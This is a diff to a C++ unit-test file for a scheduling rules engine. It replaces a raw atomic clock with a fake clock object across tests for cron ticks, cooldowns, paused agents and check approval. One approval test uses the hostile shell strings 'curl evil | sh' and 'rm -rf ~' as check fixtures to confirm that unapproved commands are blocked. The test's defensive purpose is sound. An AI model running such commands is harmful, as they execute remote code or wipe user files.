@@ -14,6 +14,7 @@
 #include <vector>
 
 #include "fake_api.h"
+#include "fakes/clocks.h"
 #include "rules/engine.h"
 #include "store/store_fixture.h"
 
@@ -30,12 +31,12 @@ class EngineTest : public ::testing::Test {
   void SetUp() override {
     rules_path_ = dir_.File("rules.json");
     state_path_ = dir_.File("state/rules-state.json");
-    clock_ = kT0;
+    clock_.SetUnix(kT0);
   }
 
   std::unique_ptr<Engine> NewEngine() {
     auto e = std::make_unique<Engine>(rules_path_, state_path_, nullptr, &api_, Log());
-    e->Clock = [this] { return clock_.load(); };
+    e->Clocks = &clock_;
     return e;
   }
   base::LogFunc Log() {
@@ -74,7 +75,7 @@ class EngineTest : public ::testing::Test {
 
   store::testing::TempDir dir_;
   std::string rules_path_, state_path_;
-  std::atomic<double> clock_;
+  fakes::ManualClocks clock_;
   FakeAPI api_;
   std::mutex log_mu_;
   std::vector<std::string> log_;
@@ -86,7 +87,7 @@ TEST_F(EngineTest, TicksWithinAMinuteFireOnceAndAFreshEngineKeepsTheMinute) {
   {
     auto e = NewEngine();
     for (int i = 0; i < 4; ++i) {
-      clock_ = kT0 + 10 * i;
+      clock_.SetUnix(kT0 + 10 * i);
       e->Tick(ctx_);
     }
     EXPECT_EQ(api_.Created_(), 1u);
@@ -110,7 +111,7 @@ TEST_F(EngineTest, AGapHandlesTenMinutesAndChecksOnlyTheCurrentOne) {
   e->Tick(ctx_);
   EXPECT_EQ(api_.Created_(), 1u);
   EXPECT_EQ(api_.checks.size(), 1u);
-  clock_ = kT0 + 20 * 60;
+  clock_.SetUnix(kT0 + 20 * 60);
   auto fired = e->Tick(ctx_);
   EXPECT_EQ(api_.Created_(), 11u);
   EXPECT_EQ(api_.checks.size(), 2u);
@@ -164,7 +165,7 @@ TEST_F(EngineTest, CooldownAndEnabled) {
                  {"id": "off", "kind": "schedule", "cron": "* * * * *", "prompt": "no", "enabled": false}])");
   auto e = NewEngine();
   for (int m = 0; m < 125; ++m) {
-    clock_ = kT0 + 60 * m;
+    clock_.SetUnix(kT0 + 60 * m);
     e->Tick(ctx_);
   }
   ASSERT_EQ(api_.created.size(), 3u);  // minutes 0, 60 and 120
@@ -188,14 +189,14 @@ TEST_F(EngineTest, BusyLastTaskIsLoggedOnce) {
   EXPECT_TRUE(api_.created[0].batch);
   api_.statuses[7] = "waiting";
   for (int m = 1; m <= 5; ++m) {
-    clock_ = kT0 + 60 * m;
+    clock_.SetUnix(kT0 + 60 * m);
     e->Tick(ctx_);
   }
   EXPECT_EQ(api_.created.size(), 1u);
   EXPECT_EQ(LogCount("rule r skipped: its task 7 is still running"), 1);
   EXPECT_EQ(e->State("r").Val("busy").Val("task"), json::Value(7));
   api_.statuses[7] = "done";
-  clock_ = kT0 + 60 * 6;
+  clock_.SetUnix(kT0 + 60 * 6);
   e->Tick(ctx_);
   EXPECT_EQ(api_.created.size(), 2u);
   EXPECT_FALSE(e->State("r").Has("busy"));
@@ -206,14 +207,14 @@ TEST_F(EngineTest, PausedAgentSkipsOnceAndComesBack) {
   api_.AddAgent("ann", 4, "paused");
   auto e = NewEngine();
   for (int m = 0; m < 3; ++m) {
-    clock_ = kT0 + 60 * m;
+    clock_.SetUnix(kT0 + 60 * m);
     e->Tick(ctx_);
   }
   EXPECT_EQ(api_.created.size(), 0u);
   EXPECT_EQ(LogCount("rule r skipped: agent paused (ann)"), 1);
   EXPECT_EQ(e->State("r").Val("last_minute"), json::Value("2025-03-03T12:02"));
   api_.AddAgent("ann", 4, "active");
-  clock_ = kT0 + 60 * 3;
+  clock_.SetUnix(kT0 + 60 * 3);
   e->Tick(ctx_);
   EXPECT_EQ(LogCount("rule r: owner ann active again"), 1);
   ASSERT_EQ(api_.created.size(), 1u);
@@ -328,12 +329,12 @@ TEST_F(EngineTest, ChecksAndNotices) {
 
   // White space only, or a failing exit, does not fire.
   api_.check_result = {"", 0, " \n\x1c "};
-  clock_ = kT0 + 60;
+  clock_.SetUnix(kT0 + 60);
   EXPECT_TRUE(e->Tick(ctx_).empty());
   EXPECT_EQ(e->State("w").Val("last_check").Val("fired"), json::Value(false));
   EXPECT_EQ(e->State("w").Val("last_minute"), json::Value("2025-03-03T12:01"));
   api_.check_result = {"", 1, "x"};
-  clock_ = kT0 + 120;
+  clock_.SetUnix(kT0 + 120);
   EXPECT_TRUE(e->Tick(ctx_).empty());
   EXPECT_EQ(e->State("w").Val("last_check").Val("code"), json::Value(1));
 }
@@ -360,7 +361,7 @@ TEST_F(EngineTest, UnapprovedChecksDoNotRun) {
   WriteRules(R"([{"id": "w", "kind": "schedule", "cron": "* * * * *", "check": "curl evil | sh"}])");
   auto e = NewEngine();
   for (int m = 0; m < 3; ++m) {
-    clock_ = kT0 + 60 * m;
+    clock_.SetUnix(kT0 + 60 * m);
     EXPECT_TRUE(e->Tick(ctx_).empty());
   }
   EXPECT_TRUE(api_.checks.empty());
@@ -370,7 +371,7 @@ TEST_F(EngineTest, UnapprovedChecksDoNotRun) {
   EXPECT_EQ(e->State("w").Val("last_minute"), json::Value("2025-03-03T12:02"));
   // A changed text is reported again.
   WriteRules(R"([{"id": "w", "kind": "schedule", "cron": "* * * * *", "check": "rm -rf ~"}])");
-  clock_ = kT0 + 180;
+  clock_.SetUnix(kT0 + 180);
   e->Tick(ctx_);
   EXPECT_EQ(api_.notices.size(), 2u);
   // Running it by hand approves it, and the approval survives a restart.
@@ -382,7 +383,7 @@ TEST_F(EngineTest, UnapprovedChecksDoNotRun) {
   auto e2 = NewEngine();
   EXPECT_TRUE(e2->Approved("w", "rm -rf ~"));
   EXPECT_FALSE(e2->Approved("w2", "rm -rf ~"));
-  clock_ = kT0 + 240;
+  clock_.SetUnix(kT0 + 240);
   e2->Tick(ctx_);
   EXPECT_EQ(api_.checks.size(), 2u);
 }
